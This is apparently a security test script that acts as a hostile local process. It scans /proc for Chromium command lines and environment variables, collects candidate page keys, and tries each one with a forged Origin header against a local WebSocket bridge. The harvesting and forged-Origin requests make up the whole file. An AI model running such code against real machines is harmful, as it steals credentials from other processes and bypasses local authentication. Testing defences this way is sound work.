// A hostile local process: it watches /proc for Chromium processes, reads every command line and environment it
// may, and tries each token that could be a page key on the bridge socket with a forged Origin header, together with
// no key at all. It prints one JSON line: what it saw and how each attempt went.
// Usage: node procAttacker.mjs <port> <watch-ms>
import { readdirSync, readFileSync } from 'node:fs';
import { request } from 'node:http';
import process from 'node:process';
import { setTimeout } from 'node:timers';

const port = Number(process.argv[2]);
const watchMs = Number(process.argv[3] ?? 5000);
const seen = new Map();
const tokens = new Set(['']);

function readOrNull(path) {
  try {
    return readFileSync(path, 'latin1');
  } catch {
    return null;
  }
}

function scan() {
  for (const pid of readdirSync('/proc')) {
    if (!/^\d+$/.test(pid) || seen.has(pid)) continue;
    const cmdline = readOrNull(`/proc/${pid}/cmdline`);
    if (!cmdline || !/chrom/i.test(cmdline)) continue;
    const environ = readOrNull(`/proc/${pid}/environ`);
    seen.set(pid, { cmdline: cmdline.split('\0').join(' '), environReadable: environ !== null });
    for (const text of [cmdline, environ ?? '']) {
      for (const match of text.matchAll(/[?&]k=([A-Za-z0-9_-]+)/g)) tokens.add(match[1]);
      for (const match of text.matchAll(/[A-Za-z0-9_-]{43}/g)) tokens.add(match[0]);
    }
  }
}

/** 'open' when the socket upgrade was accepted, else the status the server answered. */
function attempt(token) {
  return new Promise((resolve) => {
    const req = request({
      host: '127.0.0.1',
      port,
      path: `/__tavrin/bridge?k=${encodeURIComponent(token)}`,
      headers: {
        Host: `127.0.0.1:${port}`,
        Origin: `http://127.0.0.1:${port}`,
        Connection: 'Upgrade',
        Upgrade: 'websocket',
        'Sec-WebSocket-Version': '13',
        'Sec-WebSocket-Key': 'dGhlIHNhbXBsZSBub25jZQ==',
      },
    });
    req.on('upgrade', (_res, socket) => {
      socket.destroy();
      resolve('open');
    });
    req.on('response', (res) => {
      res.resume();
      resolve(res.statusCode);
    });
    req.on('error', (error) => resolve(`error ${error.message}`));
    req.end();
  });
}

const tried = new Map();
const deadline = Date.now() + watchMs;
while (Date.now() < deadline) {
  scan();
  for (const token of tokens) if (!tried.has(token)) tried.set(token, await attempt(token));
  await new Promise((resolve) => setTimeout(resolve, 10));
}
process.stdout.write(`${JSON.stringify({ processes: [...seen.values()], attempts: Object.fromEntries(tried) })}\n`);
